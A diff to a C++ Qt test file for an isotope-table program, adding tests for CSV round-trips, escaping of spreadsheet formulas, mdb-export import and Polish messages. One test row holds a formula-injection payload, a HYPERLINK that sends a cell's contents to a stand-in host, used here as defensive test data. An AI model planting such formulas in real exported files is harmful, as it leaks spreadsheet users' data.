@@ -109,6 +109,7 @@ private:
     QStringList &m_errors = m_prompts.errors;
     QString &m_saveAnswer = m_prompts.saveAnswer;
     QString &m_openAnswer = m_prompts.openAnswer;
+    QStringList &m_infos = m_prompts.informations;
     QTemporaryDir m_files;
 
     // How often each file dialog was asked.
@@ -223,6 +224,65 @@ private slots:
         QCOMPARE(target.set.currentRow(), 0);
     }
 
+    // A name a spreadsheet would run as a formula goes out with a leading
+    // apostrophe, and the import takes exactly that apostrophe off again.
+    void namesSurviveASpreadsheetAndTheRoundTrip_data()
+    {
+        QTest::addColumn<QString>("name");
+        QTest::addColumn<QString>("field"); // as written, ";" between fields
+
+        QTest::newRow("sum") << "=1+1" << "'=1+1";
+        QTest::newRow("link") << "=HYPERLINK(\"http://x.example/?\"&A1;\"klik\")"
+                              << "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1;\"\"klik\"\")\"";
+        QTest::newRow("at") << "@SUM(A1)" << "'@SUM(A1)";
+        QTest::newRow("plus") << "+1" << "'+1";
+        QTest::newRow("minus") << "-x" << "'-x";
+        QTest::newRow("apostrophe") << "'abc" << "''abc";
+        QTest::newRow("apostrophes and formula") << "''=x" << "'''=x";
+        QTest::newRow("tab first") << "\t=1+1" << "'\t=1+1";
+        QTest::newRow("carriage return first") << "\r=1+1" << "\"'\r=1+1\"";
+        QTest::newRow("ordinary") << "Tc-99m" << "Tc-99m";
+        QTest::newRow("Polish letters") << "Źródło Cs-137" << "Źródło Cs-137";
+        QTest::newRow("equals later") << "a=b" << "a=b";
+    }
+
+    void namesSurviveASpreadsheetAndTheRoundTrip()
+    {
+        QFETCH(QString, name);
+        QFETCH(QString, field);
+        Table source(QList<fixture::Row>{{name, -1.5, 0.25}});
+        m_saveAnswer = filePath(QStringLiteral("nazwy.csv"));
+        source.exportCsv();
+        QCOMPARE(m_errors, QStringList());
+        QCOMPARE(fixture::fileBytes(m_saveAnswer),
+                 "\xEF\xBB\xBFNazwa;Aktywnosc;Polrozpad\r\n" + (field + QStringLiteral(";-1,5;0,25\r\n")).toUtf8());
+
+        Table target(QList<fixture::Row>{});
+        m_openAnswer = m_saveAnswer;
+        target.importCsv();
+        QCOMPARE(m_errors, QStringList());
+        QCOMPARE(target.shownRows(), QStringList{name + QStringLiteral("|-1,5|0,25")});
+        QCOMPARE(fixture::fileRows(target.file), fixture::fileRows(source.file));
+    }
+
+    // Numbers are never marked, whatever their sign; text that another
+    // program left in a number column is.
+    void onlyTextIsMarked()
+    {
+        Table table(QList<fixture::Row>{{QStringLiteral("A"), -2.0, -0.5},
+                                        {QStringLiteral("B"), QStringLiteral("=2+3"), QStringLiteral("-")},
+                                        {QStringLiteral("C"), QStringLiteral("-7"), QVariant()}});
+        m_saveAnswer = filePath(QStringLiteral("liczby.csv"));
+        table.exportCsv();
+        QCOMPARE(m_errors, QStringList());
+        QCOMPARE(fixture::fileBytes(m_saveAnswer),
+                 QByteArrayLiteral("\xEF\xBB\xBF"
+                                   "Nazwa;Aktywnosc;Polrozpad\r\n"
+                                   "A;-2;-0,5\r\n"
+                                   "B;'=2+3;'-\r\n"
+                                   "C;-7;\r\n"));
+    }
+
     void rowsFromText_data()
     {
         QTest::addColumn<QString>("text");
@@ -240,6 +300,16 @@ private slots:
         QTest::newRow("only a header") << "Nazwa;Aktywnosc;Polrozpad\r\n" << QStringList{};
         QTest::newRow("nothing") << "" << QStringList{};
         QTest::newRow("Nazwa later is a name") << "X;1;2\nNazwa;3;4" << QStringList{"X|1|2", "Nazwa|3|4"};
+        // Other programs write numbers in C form; a field without the
+        // locale's separator may use ".".
+        QTest::newRow("decimal point in a comma locale") << "A;1;2\nB;1.5;2" << QStringList{"A|1|2", "B|1.5|2"};
+        QTest::newRow("C form with exponent")
+            << "A;3.7000000000000000e+02;2.0864000000000001E-4" << QStringList{"A|370|0.00020864000000000001"};
+        QTest::newRow("header in another order, other columns ignored")
+            << "ID;polrozpad;Uwagi;NAZWA;Aktywnosc\n7;5,27;\"x;y\";Co-60;1,5\n8;;;I-131;3"
+            << QStringList{"Co-60|1.5|5.2699999999999996", "I-131|3|NULL"};
+        QTest::newRow("comma-separated with a header")
+            << "Nazwa,Aktywnosc,Polrozpad\n\"Co-60\",1.5,5.27\n" << QStringList{"Co-60|1.5|5.2699999999999996"};
     }
 
     void rowsFromText()
@@ -257,8 +327,11 @@ private slots:
         QTest::newRow("bad number")
             << "Nazwa;Aktywnosc;Polrozpad\r\nA;1;2\r\nB;1;2\r\nC;1;2\r\nD;1;2\r\nE;1;2\r\nF;abc;2\r\nG;1;2\r\n"
             << "Błąd w wierszu 7 pliku CSV: 'abc' is not a valid floating point value";
-        QTest::newRow("decimal point in a comma locale")
-            << "A;1;2\nB;1.5;2" << "Błąd w wierszu 2 pliku CSV: '1.5' is not a valid floating point value";
+        QTest::newRow("point and comma in one number")
+            << "A;1;2\nB;1.500,5;2" << "Błąd w wierszu 2 pliku CSV: '1.500,5' is not a valid floating point value";
+        QTest::newRow("header with more columns, short line")
+            << "ID;Nazwa;Aktywnosc;Polrozpad\n1;A;1;2\nB;1;2"
+            << "Błąd w wierszu 3 pliku CSV: oczekiwano 4 pól, jest 3";
         QTest::newRow("too few fields") << "A;1;2\nB;1;2\nC;1\nD;1;2"
                                         << "Błąd w wierszu 3 pliku CSV: oczekiwano 3 pól, jest 2";
         QTest::newRow("too many fields") << "A;1;2;3" << "Błąd w wierszu 1 pliku CSV: oczekiwano 3 pól, jest 4";
@@ -308,6 +381,7 @@ private slots:
         if (message.contains(QLatin1String("%1")))
             message = message.arg(m_openAnswer);
         QCOMPARE(m_errors, QStringList{message});
+        QCOMPARE(m_infos, QStringList());
         QCOMPARE(table.shownRows(), before);
         QCOMPARE(fixture::fileRows(table.file), fixture::sampleFileRows);
     }
@@ -350,6 +424,8 @@ private slots:
         writeFile(m_openAnswer, "Zr-95;7,5;0,175\nAa;;\nZr-95;1;2\n");
         table.importCsv();
         QCOMPARE(m_errors, QStringList());
+        QCOMPARE(m_infos, QStringList{QStringLiteral("Dodano do tabeli izotopów 3 wiersze z pliku '%1'.")
+                                          .arg(m_openAnswer)});
         QCOMPARE(table.shownRows(), (QStringList{"A|1|10", "B|2|20", "C|3|30", "Dup|4|40", "Dup|5|50",
                                                  "Zr-95|7,5|0,175", "Aa||", "Zr-95|1|2"}));
         QCOMPARE(table.set.currentRow(), 2);
@@ -377,7 +453,9 @@ private slots:
         table.importCsv();
         QCOMPARE(m_errors.size(), 1);
         QVERIFY2(m_errors.first().startsWith(
-                     QStringLiteral("Cannot write to database file '%1': ").arg(table.file)),
+                     QStringLiteral("Nie można zapisać zmian w pliku bazy danych '%1': tabela Izotopy nie "
+                                    "przyjmuje tej wartości (")
+                         .arg(table.file)),
                  qPrintable(m_errors.first()));
         QVERIFY(m_errors.first().contains(QLatin1String("CHECK constraint failed")));
         QCOMPARE(table.set.rowCount(), 5);
@@ -391,6 +469,102 @@ private slots:
         QCOMPARE(fixture::fileRows(table.file), fixture::sampleFileRows + QStringLiteral("|N1;1;1"));
     }
 
+    // What mdb-export writes for the table of an Access database
+    // (mdb-export -d ';' OLD.mdb Izotopy): the column names, text in quotes
+    // with inner quotes doubled, numbers in C form, NULL as nothing, "\n"
+    // after each row, UTF-8 without a byte-order mark. It imports in either
+    // locale, and the program says how many rows it added.
+    void mdbExportFileImports_data()
+    {
+        QTest::addColumn<QLocale>("locale");
+        QTest::addColumn<QStringList>("shown");
+        QTest::newRow("Polish") << QLocale(QLocale::Polish, QLocale::Poland)
+                                << QStringList{"Co-60|370|5,2714", "Am-241 \"stary\"|10|432,2",
+                                               "Żelazo-59||0,122", "Cs-137; nowy|1500|", "Na-22|0,00020864|2,6"};
+        QTest::newRow("English") << QLocale(QLocale::English, QLocale::UnitedStates)
+                                 << QStringList{"Co-60|370|5.2714", "Am-241 \"stary\"|10|432.2",
+                                                "Żelazo-59||0.122", "Cs-137; nowy|1500|", "Na-22|0.00020864|2.6"};
+    }
+
+    void mdbExportFileImports()
+    {
+        QFETCH(QLocale, locale);
+        QFETCH(QStringList, shown);
+        QLocale::setDefault(locale);
+        Table table(QList<fixture::Row>{});
+        m_openAnswer = filePath(QStringLiteral("izotopy.csv"));
+        writeFile(m_openAnswer, "Nazwa;Aktywnosc;Polrozpad\n"
+                                "\"Co-60\";3.7000000000000000e+02;5.2713999999999999e+00\n"
+                                "\"Am-241 \"\"stary\"\"\";1.0000000000000000e+01;4.3219999999999999e+02\n"
+                                "\"\xC5\xBB" "elazo-59\";;1.2200000000000000e-01\n"
+                                "\"Cs-137; nowy\";1.5000000000000000e+03;\n"
+                                "\"Na-22\";2.0864000000000001e-04;2.6000000000000001e+00\n");
+        table.importCsv();
+        QCOMPARE(m_errors, QStringList());
+        QCOMPARE(m_infos, QStringList{QStringLiteral("Dodano do tabeli izotopów 5 wierszy z pliku '%1'.")
+                                          .arg(m_openAnswer)});
+        QCOMPARE(table.shownRows(), shown);
+        QCOMPARE(fixture::fileRows(table.file),
+                 QStringLiteral("Am-241 \"stary\";10;432.2|Co-60;370;5.2714|Cs-137; nowy;1500;NULL|"
+                                "Na-22;0.00020864;2.6|Żelazo-59;NULL;0.122"));
+    }
+
+    // A file without a single isotope is refused: nothing to add is more
+    // likely a wrong file than an intended no-op.
+    void fileWithoutRowsIsRefused_data()
+    {
+        QTest::addColumn<QByteArray>("bytes");
+        QTest::addColumn<QString>("message"); // %1 is the file
+
+        const QString empty = QStringLiteral("Plik '%1' jest pusty; nie ma w nim izotopów do zaimportowania");
+        const QString onlyHeader = QStringLiteral("Plik '%1' zawiera tylko wiersz nagłówka; nie ma w nim "
+                                                  "izotopów do zaimportowania");
+        QTest::newRow("no bytes") << QByteArray() << empty;
+        QTest::newRow("byte-order mark and line ends") << QByteArray("\xEF\xBB\xBF\r\n\n\r\n") << empty;
+        QTest::newRow("header of our export") << QByteArray("\xEF\xBB\xBFNazwa;Aktywnosc;Polrozpad\r\n")
+                                              << onlyHeader;
+        QTest::newRow("mdb-export of an empty table") << QByteArray("ID;Nazwa;Aktywnosc;Polrozpad\n")
+                                                      << onlyHeader;
+    }
+
+    void fileWithoutRowsIsRefused()
+    {
+        QFETCH(QByteArray, bytes);
+        QFETCH(QString, message);
+        Table table(fixture::sampleRows());
+        m_openAnswer = filePath(QStringLiteral("pusty.csv"));
+        writeFile(m_openAnswer, bytes);
+        table.importCsv();
+        QCOMPARE(m_errors, QStringList{message.arg(m_openAnswer)});
+        QCOMPARE(m_infos, QStringList());
+        QCOMPARE(table.set.rowCount(), 5);
+        QCOMPARE(fixture::fileRows(table.file), fixture::sampleFileRows);
+    }
+
+    void importedRowsTextCountsInPolish_data()
+    {
+        QTest::addColumn<int>("count");
+        QTest::addColumn<QString>("words");
+        QTest::newRow("1") << 1 << "1 wiersz";
+        QTest::newRow("2") << 2 << "2 wiersze";
+        QTest::newRow("4") << 4 << "4 wiersze";
+        QTest::newRow("5") << 5 << "5 wierszy";
+        QTest::newRow("12") << 12 << "12 wierszy";
+        QTest::newRow("14") << 14 << "14 wierszy";
+        QTest::newRow("21") << 21 << "21 wierszy";
+        QTest::newRow("22") << 22 << "22 wiersze";
+        QTest::newRow("112") << 112 << "112 wierszy";
+        QTest::newRow("1003") << 1003 << "1003 wiersze";
+    }
+
+    void importedRowsTextCountsInPolish()
+    {
+        QFETCH(int, count);
+        QFETCH(QString, words);
+        QCOMPARE(isotopes::importedRowsText(count, QStringLiteral("/x/a.csv")),
+                 QStringLiteral("Dodano do tabeli izotopów %1 z pliku '/x/a.csv'.").arg(words));
+    }
+
     void recordSetAppendsOnlyInBrowseMode()
     {
         Table table(fixture::sampleRows());
@@ -398,11 +572,11 @@ private slots:
         isotopes::IsotopeRows rows(1);
         rows[0][0] = QStringLiteral("X");
         QCOMPARE(errorOf([&] { table.set.appendRows(rows); }),
-                 QStringLiteral("ADODataSet1: Dataset not in browse mode"));
+                 QStringLiteral("ADODataSet1: Najpierw zatwierdź lub anuluj edycję wiersza tabeli"));
         QCOMPARE(table.set.rowCount(), 5);
         table.set.close();
         QCOMPARE(errorOf([&] { table.set.appendRows(rows); }),
-                 QStringLiteral("ADODataSet1: Cannot perform this operation on a closed dataset"));
+                 QStringLiteral("ADODataSet1: Tabela izotopów nie jest otwarta"));
     }
 
     // The grid posts a row being edited before exchanging, as a row change
